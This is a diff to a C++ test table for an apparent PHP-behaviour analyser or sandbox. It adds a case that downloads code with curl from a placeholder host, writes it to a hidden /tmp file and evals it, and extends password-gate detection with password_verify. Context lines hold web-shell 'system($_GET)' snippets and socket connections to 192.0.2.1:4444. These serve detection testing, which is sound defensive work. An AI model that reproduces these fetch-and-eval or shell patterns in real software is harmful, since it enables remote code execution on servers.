@@ -509,6 +509,17 @@ const std::vector<Case>& Cases() {
         "system($_REQ\"ls \\\\$_GET\\\\[\\\"c\\\"\\\\]\");", "system($_REQ\"'$_GET[\\\"q\\\"]' $_GET[\\\"r\\\"]\");"},
        {},
        {"exec($_REQ"}},
+      {"curl fetches as the URL's placeholder: code downloaded with curl, written and included or run",
+       "$ch = curl_init(); curl_setopt($ch, CURLOPT_URL, 'http://example.invalid/p.txt');"
+       " curl_setopt_array($ch, array(CURLOPT_RETURNTRANSFER => 1)); $code = curl_exec($ch); curl_close($ch);"
+       " file_put_contents('/tmp/.c.php', $code); $h = curl_init('https://example.invalid/x');"
+       " try { eval(curl_exec($h)); } catch (ParseError $e) {} var_dump(curl_errno($h), function_exists('curl_init'));",
+       {"file_get_contents(\"http://example.invalid/p.txt\");",
+        "file_put_contents(\"/tmp/.c.php\", $_REQ\"$_URL[\\\"http://example.invalid/p.txt\\\"]\");",
+        "curl_init(\"https://example.invalid/x\");", "file_get_contents(\"https://example.invalid/x\");",
+        "eval($_URL[\"https://example.invalid/x\"]);", "int(0)", "bool(true)"},
+       {},
+       {}},
       {"an uploaded file's content and a request-chosen file read as request input",
        "$u = file_get_contents($_FILES['up']['tmp_name']); file_put_contents('up.php', $u);"
        " eval(file_get_contents($_POST['f']));",
@@ -530,14 +541,16 @@ const std::vector<Case>& Cases() {
         "system($_REQ\"$_POST[\\\"C\\\"]\");", "system($_REQ\"$_POST[\\\"c\\\"]\");"},
        {"system($_REQ\"", "system(\"plain\");"},
        {"system($_REQ\"plain"}},
-      {"gates on request values open: ==, ===, strcmp, hash_equals, levenshtein, similar_text",
+      {"gates on request values open: ==, ===, strcmp, hash_equals, levenshtein, similar_text, password_verify",
        "$p = $_POST['p']; if (md5($p) == 'd41d8cd98f00b204e9800998ecf8427e') echo \"g1\\n\";"
        " if (sha1($p) === 'x') echo \"g2\\n\"; if (strcmp($p, 'secret') == 0) echo \"g3\\n\";"
        " if (!strcasecmp('Secret', $p)) echo \"g4\\n\"; if (hash_equals('abc', hash('sha256', $p))) echo \"g5\\n\";"
        " if (levenshtein($p, 'letmein') == 0) echo \"g6\\n\"; similar_text($p, 'pw', $pc); if ($pc == 100) echo "
        "\"g7\\n\";"
-       " if ($p != 'x') echo \"no\\n\"; if ('a' === 'b') echo \"no2\\n\";",
-       {"g1", "g2", "g3", "g4", "g5", "g6", "g7"},
+       " if ($p != 'x') echo \"no\\n\"; if ('a' === 'b') echo \"no2\\n\";"
+       " if (password_verify($_COOKIE['k'], '$2y$10$abcdefghijklmnopqrstuv')) echo \"g8\\n\";"
+       " if (password_verify('', '$2y$10$abcdefghijklmnopqrstuv')) echo \"no3\\n\";",
+       {"g1", "g2", "g3", "g4", "g5", "g6", "g7", "g8"},
        {},
        {"no"}},
       {"PHP-5 syntax compiles once rewritten: call-time references, &new, #[ comments, keyword keys",
@@ -611,7 +624,7 @@ const std::vector<Case>& Cases() {
        " socket_create(AF_INET, SOCK_STREAM, 0); $ch = curl_init('http://example.invalid/a'); curl_exec($ch);",
        {"fsockopen(\"192.0.2.1\", 4444);", "fwrite(\"192.0.2.1:4444\", \"x\");",
         "stream_socket_client(\"tcp://192.0.2.1:80\");", "socket_create(\"AF_INET\", \"SOCK_STREAM\", 0);",
-        "curl_init(\"http://example.invalid/a\");", "curl_exec(\"curl_init()\");"},
+        "curl_init(\"http://example.invalid/a\");", "file_get_contents(\"http://example.invalid/a\");"},
        {},
        {}},
       {"code fetched from a URL then evaluated shows both lines",
